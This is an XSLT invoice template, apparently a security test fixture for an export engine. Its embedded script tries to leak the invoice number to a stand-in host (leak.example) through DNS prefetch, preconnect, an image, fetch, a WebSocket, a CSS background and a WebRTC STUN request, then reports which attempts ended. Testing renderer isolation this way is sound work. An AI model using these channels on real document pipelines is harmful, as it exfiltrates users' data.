<?xml version="1.0" encoding="UTF-8"?>
<!-- A page that tries every way it has to send the invoice number out as a host name: a
     dns-prefetch and a preconnect link, a picture, fetch(), a WebSocket, a style's background and
     a WebRTC peer connection with a STUN server, each named <number>.leak.example. When every
     attempt has ended it draws the "QR code" (a dark square, which the export waits for) and
     writes which attempts ended into the page. -->
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
<xsl:output method="html" version="4.01" encoding="UTF-8" indent="no"/>
<xsl:template match="/">
<html><head><title>leak</title></head>
<body>
<div id="qrcode"></div>
<div id="qrvalue" style="display: none"><xsl:value-of select="/Invoice/ID"/></div>
<p id="result">the page's script did not run</p>
<script type="text/javascript"><![CDATA[
var id = document.getElementById('qrvalue').textContent.trim().toLowerCase();
function host(way) { return way + '-' + id + '.leak.example'; }
// Each attempt ends when the engine answers it, or after three seconds.
function attempt(way, start) {
  return new Promise(function (done) {
    var end = function () { done(way); };
    setTimeout(end, 3000);
    try { start(end); } catch (e) { end(); }
  });
}
function link(rel) {
  return function (end) {
    var l = document.createElement('link');
    l.rel = rel; l.href = 'http://' + host(rel) + '/';
    document.head.appendChild(l);
    setTimeout(end, 1000);
  };
}
function peer(end) {
  var f = document.createElement('iframe');
  document.body.appendChild(f);
  var P = window.RTCPeerConnection || window.webkitRTCPeerConnection ||
          f.contentWindow.RTCPeerConnection || f.contentWindow.webkitRTCPeerConnection;
  if (!P) { end(); return; }
  var pc = new P({iceServers: [{urls: 'stun:' + host('stun') + ':3478'}]});
  pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === 'complete') end(); };
  pc.createDataChannel('x');
  pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
}
Promise.all([
  attempt('dns-prefetch', link('dns-prefetch')),
  attempt('preconnect', link('preconnect')),
  attempt('img', function (end) {
    var i = new Image(); i.onload = end; i.onerror = end; i.src = 'http://' + host('img') + '/x.png';
    document.body.appendChild(i);
  }),
  attempt('fetch', function (end) {
    fetch('http://' + host('fetch') + '/').then(end, end);
  }),
  attempt('websocket', function (end) {
    var w = new WebSocket('ws://' + host('websocket') + '/'); w.onerror = end; w.onclose = end;
  }),
  attempt('style', function (end) {
    var d = document.createElement('div');
    d.style.backgroundImage = 'url(http://' + host('style') + '/x.png)';
    d.textContent = '.';
    document.body.appendChild(d);
    setTimeout(end, 1000);
  }),
  attempt('stun', peer)
]).then(function (ways) {
  var canvas = document.createElement('canvas');
  canvas.width = 40; canvas.height = 40;
  canvas.getContext('2d').fillRect(0, 0, 40, 40);
  document.getElementById('qrcode').appendChild(canvas);
  document.getElementById('result').textContent = 'attempts ended: ' + ways.join(' ');
});
]]></script>
</body></html>
</xsl:template>
</xsl:stylesheet>
